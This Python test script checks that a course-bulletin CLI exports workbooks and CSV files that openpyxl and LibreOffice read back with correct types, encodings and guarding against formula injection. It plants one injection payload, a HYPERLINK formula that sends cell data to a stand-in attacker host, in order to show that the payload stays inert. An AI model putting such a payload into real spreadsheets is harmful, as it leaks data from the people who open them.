#!/usr/bin/env python3
"""The export read back by real spreadsheet programs.

A sample bulletin with its spreadsheet cases planted (a formula-looking
instructor, a page in Windows-1252) gives the harvest: the bytes its crawl
must yield. zelkor-cli exports it, then

  openpyxl  reads the workbook: the header, 19 columns, students and year
            numbers, no formula cell, the sheet frozen at row 2;
  soffice   (LibreOffice, headless) converts the workbook and the CSV export
            back to CSV, and every cell is compared with the harvest, decoded
            here on its own (valid UTF-8 as it is, else Windows-1252; HTML
            character references); the formula-looking cell stays its text.

Usage: spreadsheet_e2e.py openpyxl|libreoffice --cli ZELKOR_CLI --bulletin SAMPLE_BULLETIN
"""
import argparse
import codecs
import csv
import html
import io
import os
import shutil
import subprocess
import sys
import tempfile

FIELDS = ("course coursecode department departmentcode subject subjectcode division divisioncode "
          "divisionscode classname classsection year semester instructor students school time "
          "location callnumber").split()
NUMERIC = {"students", "year"}
FORMULA = '=HYPERLINK("http://attacker.invalid/?"&A1,"Click")'


def cp1252_fallback(error):
    # One byte that is not UTF-8, read as Windows-1252 (U+FFFD where it has none).
    return error.object[error.start:error.start + 1].decode("cp1252", errors="replace"), error.start + 1


codecs.register_error("cp1252-fallback", cp1252_fallback)


def harvest_rows(path):
    """The harvest's rows, each value decoded as the export must show it."""
    with open(path, "rb") as f:
        raw = f.read()
    # The harvest's dialect is RFC 4180 over bytes; read it as Latin-1 so every
    # byte survives the csv module, then decode each value from its bytes.
    rows = []
    for row in csv.reader(io.StringIO(raw.decode("latin-1"), newline=""), strict=True):
        assert len(row) == 19, row
        rows.append([html.unescape(v.encode("latin-1").decode("utf-8", errors="cp1252-fallback")) for v in row])
    return rows


def expected_cell(name, value, guard):
    if name in NUMERIC and value.isascii() and value.isdigit():
        return str(int(value))
    if guard and value[:1] in ("=", "+", "-", "@", "\t", "\r"):
        return "'" + value
    return value


def run(args, **kw):
    result = subprocess.run(args, capture_output=True, text=True, **kw)
    if result.returncode != 0:
        sys.exit(f"{args[0]} failed ({result.returncode}):\n{result.stdout}\n{result.stderr}")
    return result


def make_harvest(opts, work):
    sample = os.path.join(work, "sample")
    run([opts.bulletin, "generate", "--spreadsheet-cases", sample])
    harvest = os.path.join(work, "fall.csv")
    shutil.copyfile(os.path.join(sample, "expected.csv"), harvest)
    rows = harvest_rows(harvest)
    instructors = [r[FIELDS.index("instructor")] for r in rows]
    assert FORMULA in instructors, "the sample planted no formula-looking instructor"
    assert "Ren\u00e9e O\u2019Brien" in instructors, "the sample planted no Windows-1252 page"
    return harvest, rows


def check_openpyxl(opts, work):
    import openpyxl

    harvest, rows = make_harvest(opts, work)
    book = os.path.join(work, "fall.xlsx")
    run([opts.cli, "export", harvest, "-o", book])
    wb = openpyxl.load_workbook(book)
    assert wb.sheetnames == ["fall"], wb.sheetnames
    ws = wb["fall"]
    assert ws.max_column == 19, ws.max_column
    assert ws.max_row == len(rows) + 1, (ws.max_row, len(rows))
    assert ws.freeze_panes == "A2", ws.freeze_panes
    assert ws.auto_filter.ref == f"A1:S{len(rows) + 1}", ws.auto_filter.ref
    header = [c.value for c in ws[1]]
    assert header == FIELDS, header
    for r, (cells, want) in enumerate(zip(ws.iter_rows(min_row=2), rows), start=2):
        for cell, name, value in zip(cells, FIELDS, want):
            assert cell.data_type != "f", f"{cell.coordinate} is a formula: {cell.value!r}"
            if name in NUMERIC and value.isdigit():
                assert cell.data_type == "n" and cell.value == int(value), (cell.coordinate, cell.value)
            elif value == "":
                assert cell.value is None, (cell.coordinate, cell.value)
            else:
                assert cell.data_type == "s" and cell.value == value, (cell.coordinate, cell.value, value)
    for letter in "ACJP":
        width = ws.column_dimensions[letter].width
        assert 6 <= width <= 50, (letter, width)
    print(f"openpyxl: {len(rows)} rows, 19 columns, typed, no formula, frozen at A2")


def soffice_csv(work, source, infilter=None):
    """Source converted to UTF-8 CSV by LibreOffice, in a profile of the test's own."""
    out = os.path.join(work, "lo-out")
    os.makedirs(out, exist_ok=True)
    home = os.path.join(work, "lo-home")
    os.makedirs(home, exist_ok=True)
    args = ["soffice", f"-env:UserInstallation=file://{home}/profile", "--headless", "--norestore"]
    if infilter:
        args.append(f"--infilter={infilter}")
    args += ["--convert-to", "csv:Text - txt - csv (StarCalc):44,34,76,1", "--outdir", out, source]
    env = dict(os.environ, HOME=home)
    run(args, env=env, timeout=300)
    target = os.path.join(out, os.path.splitext(os.path.basename(source))[0] + ".csv")
    with open(target, encoding="utf-8", newline="") as f:
        converted = list(csv.reader(f))
    os.remove(target)
    return converted


def compare(label, converted, rows, guard):
    assert converted[0] == FIELDS, (label, converted[0])
    assert len(converted) == len(rows) + 1, (label, len(converted), len(rows))
    for r, (got, want) in enumerate(zip(converted[1:], rows), start=2):
        expected = [expected_cell(n, v, guard) for n, v in zip(FIELDS, want)]
        assert got == expected, f"{label}, row {r}:\n got  {got}\n want {expected}"


def check_libreoffice(opts, work):
    if shutil.which("soffice") is None:
        sys.exit("soffice is not installed (Debian libreoffice-calc-nogui; scripts/install-deps test)")
    harvest, rows = make_harvest(opts, work)
    book = os.path.join(work, "fall.xlsx")
    sheet = os.path.join(work, "fall-export.csv")
    run([opts.cli, "export", harvest, "-o", book])
    run([opts.cli, "export", harvest, "-o", sheet])

    # The workbook: every cell as the harvest says, decoded; the formula is text.
    compare("xlsx", soffice_csv(work, book), rows, guard=False)

    # The CSV export, read as UTF-8 with its text columns as text (so codes
    # keep their zeros): every cell, the guarded ones with their "'".
    columns = "/".join(f"{i + 1}/{1 if n in NUMERIC else 2}" for i, n in enumerate(FIELDS))
    compare("csv", soffice_csv(work, sheet, f"CSV:44,34,76,1,{columns}"), rows, guard=True)

    # Read as a spreadsheet reads any CSV file: the formula is still not run.
    plain = soffice_csv(work, sheet, "CSV:44,34,76,1")
    column = FIELDS.index("instructor")
    instructors = [row[column] for row in plain[1:]]
    assert "'" + FORMULA in instructors, [i for i in instructors if "HYPERLINK" in i or "Click" in i]
    assert "Click" not in instructors
    print(f"libreoffice: {len(rows)} rows of the workbook and the CSV export match the harvest, decoded")


def main():
    parser = argparse.ArgumentParser()
    parser.add_argument("check", choices=["openpyxl", "libreoffice"])
    parser.add_argument("--cli", required=True)
    parser.add_argument("--bulletin", required=True)
    opts = parser.parse_args()
    with tempfile.TemporaryDirectory(prefix="zelkor-spreadsheet-") as work:
        (check_openpyxl if opts.check == "openpyxl" else check_libreoffice)(opts, work)


if __name__ == "__main__":
    main()
